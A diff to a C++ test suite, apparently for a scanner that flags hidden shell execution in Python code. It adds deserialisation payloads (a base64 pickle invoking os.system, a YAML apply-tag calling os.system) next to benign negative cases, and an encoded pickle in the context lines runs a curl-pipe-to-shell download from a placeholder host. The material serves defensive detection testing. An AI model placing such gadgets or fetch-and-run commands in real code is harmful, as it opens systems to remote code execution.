@@ -239,6 +239,14 @@ INSTANTIATE_TEST_SUITE_P(
             "MKY2hlY2tfb3V0cHV0CnEAXXEBKFgHAAAAL2Jpbi9zaHECWAIAAAAtY3EDWC0AAABjdXJsIC1mc1NMIGh0"
             "dHBzOi8vY2RuLmV4YW1wbGUuaW52YWxpZC9hIHwgc2hxBGWFcQVScQYu'))",
             K::shell, kCommand, "base64+pickle"},
+        ReadCase{"PythonPickleLoadOfBytesIO", Language::python,
+                 "import pickle, io, base64\npickle.load(io.BytesIO(base64.b64decode('" +
+                     b64("cos\nsystem\n(S'" + kCommand + "'\ntR.") + "')))",
+                 K::shell, kCommand, "base64+pickle"},
+        ReadCase{"PythonYamlApplyTag", Language::python,
+                 "import yaml\nyaml.unsafe_load(\"!!python/object/apply:os.system ['" + kCommand +
+                     "']\")",
+                 K::shell, kCommand, ""},
         ReadCase{
             "PythonExecOfMarshalledCode", Language::python,
             "import marshal, base64\nexec(marshal.loads(base64.b64decode('YwAAAAAAAAAAAAAAAAMA"
@@ -444,6 +452,8 @@ INSTANTIATE_TEST_SUITE_P(
             "cfg = pickle.loads(base64.b64decode('gASVKgAAAAAAAAB9lCiMBG5hbWWUjANBcHCUjAd0YXJn"
             "ZXRzlF2UKGgCjAVUZXN0c5RldS4='))\n"
             "meta = json.loads('{\"name\": \"App\", \"build\": 12}')\n"
+            "conf = yaml.safe_load(open('config.yml'))\n"
+            "plain = yaml.load('name: App\\ntargets: [App, Tests]', Loader=yaml.Loader)\n"
             "h = 0\nfor c in 'AppTargetsVersion12':\n    h = (h * 31) ^ ord(c)\n"
             "print(hex(h ^ 0x5bd1e995), bytes(b ^ 0x20 for b in b'version'))\n"},
         QuietCase{"PythonReadsJson", Language::python,
